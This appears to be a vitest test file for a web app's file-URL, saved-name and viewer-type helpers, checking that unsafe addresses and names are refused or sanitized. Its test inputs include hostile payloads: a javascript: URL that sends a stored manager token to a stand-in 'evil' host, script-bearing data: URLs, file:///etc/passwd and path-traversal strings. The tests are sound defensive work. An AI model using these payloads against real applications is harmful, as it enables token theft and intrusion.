/*
 * Pins down which addresses a file record may yield, the name it is saved under and how the viewer
 * treats it. The cases are tables of records with the exact expected result, null meaning that the
 * address is refused or absent. Only the saved names depend on the clock, which is frozen for that
 * group.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { BACKEND_URL } from '@/config'
import { getFileUrl, isAppOrigin, savedName, viewerKind } from './fileAddress'
import type { FileRecord } from './records'

describe('file address', () => {
  // An absolute address comes back as its trimmed text, so `HTTP:` keeps its case, while a
  // relative one comes back resolved. A path is returned as joined, not as parsed, which is why
  // the blank in `a b.pdf` is not percent-encoded. After /view/ an `@` is an ordinary path
  // character and cannot change the host.
  it.each<[string, FileRecord, string | null]>([
    ['an absolute https address', { id: 1, url: 'https://files.example/a.pdf' }, 'https://files.example/a.pdf'],
    ['an absolute http address, case of the scheme kept', { id: 2, url: 'HTTP://files.example/a.pdf' }, 'HTTP://files.example/a.pdf'],
    ['a relative url, against the files host', { id: 3, url: '/view/docs/a.pdf' }, `${BACKEND_URL}/view/docs/a.pdf`],
    ['javascript:', { id: 4, url: 'javascript:fetch("//evil/"+localStorage.manager_token)' }, null],
    ['javascript: hidden by blanks and case', { id: 5, url: '  JaVaScRiPt:alert(1)' }, null],
    ['javascript: split by a tab', { id: 6, url: 'java\tscript:alert(1)' }, null],
    ['data:', { id: 7, url: 'data:text/html,<script>alert(1)</script>' }, null],
    ['blob:', { id: 8, url: 'blob:https://x/1' }, null],
    ['file:', { id: 9, url: 'file:///etc/passwd' }, null],
    ['a bare other host', { id: 10, url: '//other.host/a.pdf' }, null],
    ['a bare other host with backslashes', { id: 11, url: '\\\\other.host/a.pdf' }, null],
    ['url wins over path, and is checked', { id: 12, url: 'javascript:1', path: 'docs/a.pdf' }, null],
    ['a plain relative path', { id: 13, path: 'docs/a b.pdf' }, `${BACKEND_URL}/view/docs/a b.pdf`],
    ['a path that climbs', { id: 14, path: '../../etc/passwd' }, null],
    ['a path that climbs halfway through', { id: 15, path: 'docs/../../api/v1/user' }, null],
    ['a path that climbs, percent-encoded', { id: 16, path: 'docs/%2e%2e/%2E%2E/x' }, null],
    ['a path that climbs with backslashes', { id: 17, path: 'docs\\..\\..\\x' }, null],
    ['a path with a point inside a name', { id: 18, path: 'docs/v1..2/a.pdf' }, `${BACKEND_URL}/view/docs/v1..2/a.pdf`],
    ['a path that names another host', { id: 19, path: '@evil.example/x' }, `${BACKEND_URL}/view/@evil.example/x`],
    ['neither', { id: 20 }, null],
  ])('%s', (_label, file, expected) => {
    const url = getFileUrl(file)
    expect(url).toBe(expected)
    // Parses the result again, as a browser would, to confirm that the path still begins at the
    // view root after normalization.
    if (url && file.path) expect(new URL(url).pathname.startsWith('/view/')).toBe(true)
  })
})

describe('saved name', () => {
  beforeEach(() => vi.useFakeTimers({ now: 1_700_000_000_000 }))
  afterEach(() => vi.useRealTimers())

  // Separators and colons become `_`, control characters are dropped. A name of points alone
  // counts as none. For the extension `../png` the steps give `.._png`, then `_png` once the
  // leading points go.
  it.each<[FileRecord, string]>([
    [{ id: 1, name: 'nota.pdf' }, 'nota.pdf'],
    [{ id: 2, name: '../../Library/Preferences/x.plist' }, '.._.._Library_Preferences_x.plist'],
    [{ id: 3, name: 'C:\\temp\\nota.pdf' }, 'C__temp_nota.pdf'],
    [{ id: 4, name: '..' }, 'arquivo_1700000000000.pdf'],
    [{ id: 5, name: 'a\u0000b.pdf' }, 'ab.pdf'],
    [{ id: 6, extension: '../png' }, 'arquivo_1700000000000._png'],
    [{ id: 7 }, 'arquivo_1700000000000.pdf'],
  ])('%j saves as %s', (file, name) => {
    expect(savedName(file)).toBe(name)
  })
})

describe('what the viewer may draw', () => {
  // The extension decides and the MIME type is read only when there is none: `pagina.html` stays
  // 'other' despite its `image/png`.
  it.each<[FileRecord, ReturnType<typeof viewerKind>]>([
    [{ id: 1, name: 'nota.PDF' }, 'pdf'],
    [{ id: 2, name: 'sem-extensao', mime_type: 'application/pdf' }, 'pdf'],
    [{ id: 3, name: 'foto.jpeg' }, 'image'],
    [{ id: 4, extension: 'webp' }, 'image'],
    [{ id: 5, name: 'logo.svg', mime_type: 'image/svg+xml' }, 'other'],
    [{ id: 6, name: 'sem-extensao', mime_type: 'image/svg+xml' }, 'other'],
    [{ id: 7, name: 'pagina.html', mime_type: 'image/png' }, 'other'],
    [{ id: 8, name: 'planilha.xlsx' }, 'other'],
  ])('%j is shown as %s', (file, kind) => {
    expect(viewerKind(file)).toBe(kind)
  })

  it('tells the app origin from another host', () => {
    // Just the origin is compared; the path and file type play no part.
    expect(isAppOrigin(`${window.location.origin}/view/x.svg`)).toBe(true)
    expect(isAppOrigin('https://files.example/x.svg')).toBe(false)
  })
})
